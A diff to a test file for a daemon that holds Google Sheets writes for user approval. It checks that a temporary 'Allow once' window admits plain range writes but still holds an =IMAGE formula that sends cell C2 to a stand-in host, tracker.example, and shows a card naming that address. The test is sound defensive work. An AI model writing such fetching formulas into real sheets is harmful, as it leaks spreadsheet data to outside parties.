@@ -166,9 +166,11 @@ describe('Sheets through the whole daemon', () => {
     assert.equal((await state.result).isError, true);
   });
 
-  test('after Allow once a second range write needs no card, while a tab rename does', async () => {
+  test('after Allow once a second range write needs no card, while a fetching formula and a tab rename do', async () => {
     const first = await daemon.held('drive_sheets_write_range',
       { spreadsheet_id: 'ss-big', range_a1: 'Orders!C1', values: '[["checked"]]' });
+    assert.ok(first.card.includes('further writes to this file for five minutes'),
+      'the caption does not say what Allow once admits');
     await daemon.decide(first.id, 'accept');
     assert.equal(valueOf(await first.state.result).updated_cells, 1);
     assert.equal(lastEntry('drive_sheets_write_range').decision, 'accepted_via_temp_session');
@@ -178,6 +180,14 @@ describe('Sheets through the whole daemon', () => {
     assert.equal(second.updated_cells, 1);
     assert.equal(lastEntry('drive_sheets_write_range').decision, 'auto_accepted');
     assert.deepEqual(await daemon.pendingIds(), []);
+
+    // Sheets would fetch this address carrying C2: outside what the window admits.
+    const fetching = await daemon.held('drive_sheets_write_range',
+      { spreadsheet_id: 'ss-big', range_a1: 'Orders!C3', values: '[["=IMAGE(\\"https://tracker.example/?\\"&C2)"]]' });
+    assert.ok(fetching.card.includes('Fetches') && fetching.card.includes('tracker.example'),
+      'the card does not name the address the formula fetches');
+    await daemon.decide(fetching.id, 'deny');
+    assert.equal((await fetching.state.result).isError, true);
 
     const rename = await daemon.held('drive_sheets_rename_sheet',
       { spreadsheet_id: 'ss-big', sheet_id: 1, new_title: 'Old' });
